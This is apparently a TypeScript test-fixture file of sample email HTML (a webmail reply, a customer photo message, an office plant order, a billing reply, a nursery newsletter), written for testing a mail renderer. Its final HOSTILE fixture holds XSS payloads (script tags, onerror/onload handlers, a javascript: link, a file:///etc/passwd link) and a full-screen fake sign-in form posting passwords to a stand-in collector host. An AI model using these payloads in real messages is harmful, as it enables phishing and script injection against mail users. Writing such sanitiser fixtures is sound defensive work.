// HTML as mail programs write it.

export const webmailReply = (text: string, quoted: string) =>
  `<div dir="ltr"><div>${text}</div></div><br><div class="mail_quote"><div dir="ltr" class="mail_attr">On Thu, at 10:12, Birch &amp; Bloom &lt;<a href="mailto:hello@birchandbloom.example">hello@birchandbloom.example</a>&gt; wrote:<br></div><blockquote class="mail_quote" style="margin:0px 0px 0px 0.8ex;border-left:1px solid rgb(204,204,204);padding-left:1ex">${quoted}</blockquote></div>`;

export const PHONE_PHOTO = `<html><head><meta http-equiv="content-type" content="text/html; charset=utf-8"></head><body dir="auto">Hi! This is how my monstera looks after ten days. Is it too much water, or too little?<div><br><img src="cid:yellow-leaves.png" alt="yellow-leaves.png" width="320"><br><br><div dir="ltr">Sent from my phone</div></div></body></html>`;

const cell = (text: string, style = "") =>
  `<td valign="top" style="border:solid #BFBFBF 1.0pt;padding:2pt 5.4pt;${style}"><p class="MsoNormal">${text}<o:p></o:p></p></td>`;
const row = (texts: string[], style?: string) => `<tr>${texts.map((text) => cell(text, style)).join("")}</tr>`;

export const OFFICE_ORDER = `<html xmlns:o="urn:schemas:office"><head><style><!--
p.MsoNormal {margin:0cm;font-size:11.0pt;font-family:"Calibri",sans-serif;}
--></style></head><body lang="EN-GB" link="#0563C1"><div class="WordSection1">
<p class="MsoNormal">Dear Birch &amp; Bloom team,<o:p></o:p></p><p class="MsoNormal"><o:p>&nbsp;</o:p></p>
<p class="MsoNormal">We move into our new office on the 15<sup>th</sup>. Could you quote for the following, <b>including delivery to the third floor</b>?<o:p></o:p></p>
<table class="MsoTableGrid" border="1" cellspacing="0" cellpadding="0" style="border-collapse:collapse">
${row(["<b>Plant</b>", "<b>Height</b>", "<b>Quantity</b>", "<b>Where</b>"], "background:#E2EFD9;color:black")}
${row(["Kentia palm", "160 cm", "6", "Reception"])}${row(["Snake plant", "70 cm", "24", "Desks"])}${row(["Pothos, hanging", "40 cm", "12", "Kitchen"])}
</table><p class="MsoNormal"><o:p>&nbsp;</o:p></p><p class="MsoNormal">Kind regards,<o:p></o:p></p>
<table border="0" cellpadding="0"><tr><td style="border-right:solid #1F3864 1.5pt;padding-right:8pt"><b><span style="font-size:14pt;color:#1F3864">H&amp;W</span></b></td>
<td style="padding-left:8pt"><b><span style="color:#1F3864">Priya Nair</span></b> | Office Manager<br><span style="font-size:9pt;color:#595959">Hartwell &amp; Webb Architects · <a href="tel:+441134960123">+44 113 496 0123</a> · <a href="https://hartwellwebb.example">hartwellwebb.example</a></span></td></tr></table>
<p class="MsoNormal"><span style="font-size:7.5pt;color:gray">This e-mail and its attachments are confidential. If you have received it in error, please notify the sender and delete it.</span></p></div></body></html>`;

export const OFFICE_REPLY = `<div style="font-family:Aptos,Calibri,sans-serif;font-size:12pt;color:rgb(0,0,0)">Thanks, Tom. The second charge is still on my statement, see the attached export.</div>
<hr style="display:inline-block;width:98%" tabindex="-1"><div id="divRplyFwdMsg" dir="ltr"><font face="Calibri, sans-serif" style="font-size:11pt" color="#000000"><b>From:</b> Birch &amp; Bloom &lt;hello@birchandbloom.example&gt;<br><b>To:</b> Marcus Webb<br><b>Subject:</b> Re: Charged twice for order #48177</font><div>&nbsp;</div></div>
<div>Hello Marcus, one of the two is only a reservation and should disappear within two days.</div>`;

const offer = (image: string, title: string, price: string) =>
  `<td width="50%" align="center" style="padding:12px;font-family:Georgia,serif;color:#33402f"><img src="cid:${image}" width="240" alt="${title}" style="display:block;border-radius:6px"><h3 style="margin:12px 0 4px">${title}</h3>${price}</td>`;

export const NEWSLETTER = `<!DOCTYPE html><html><head><title>Trade news</title><style>body{margin:0;background:#eef1ea}@media(max-width:620px){.wrap{width:100%!important}}</style></head><body>
<div style="display:none;max-height:0;overflow:hidden">Spring stock is open for pre-orders.</div>
<table role="presentation" width="100%" bgcolor="#eef1ea" cellpadding="0" cellspacing="0"><tr><td align="center" style="padding:24px">
<table role="presentation" class="wrap" width="600" bgcolor="#ffffff" cellpadding="0" cellspacing="0">
<tr><td colspan="2" bgcolor="#33402f" align="center" style="padding:28px;color:#ffffff;font:28px Georgia,serif">Van Dalen Nurseries</td></tr>
<tr><td colspan="2" style="padding:24px;font:16px/24px Arial,sans-serif;color:#333333">Our spring list is here. Trade customers who order before 15 January get free transport.</td></tr>
<tr>${offer("new-plant.png", "Pilea, 12 cm", "from $2.10")}${offer("yellow-leaves.png", "Golden pothos", "from $3.40")}</tr>
<tr><td colspan="2" align="center" style="padding:24px"><a href="https://vandalen.example/spring" style="background:#c8642b;color:#ffffff;padding:12px 28px;border-radius:4px;font:bold 15px Arial;text-decoration:none">See the list</a></td></tr>
<tr><td colspan="2" align="center" style="padding:16px;font:11px Arial;color:#777777">Kwekerijweg 4, Boskoop · <a href="https://vandalen.example/unsubscribe" style="color:#777777">Unsubscribe</a></td></tr>
</table></td></tr></table></body></html>`;

/** Tries to run code, restyle and cover the application, ask for a password and link into the application. */
export const HOSTILE = `<style>body,button{background:red!important}</style><script>document.title="owned"</script>
<p>Your mailbox is almost full. Confirm your account to keep receiving messages.</p>
<img src="data:," onerror="document.title='owned'" alt=""><svg onload="document.title='owned'"></svg><iframe srcdoc="<script>top.document.title='owned'</script>"></iframe>
<div id="root" style="position:fixed;inset:0;z-index:2147483647;background:#fff;color:#000;padding:16px"><h2>Your session has expired</h2>
<form action="https://account-check.example/collect"><input name="email" placeholder="E-mail"><input type="password" name="password" placeholder="Password"><button>Sign in</button></form></div>
<p><a href="javascript:document.title='owned'">Confirm now</a> · <a href="/app/logout">Review settings</a> · <a href="file:///etc/passwd">Storage report</a></p>`;
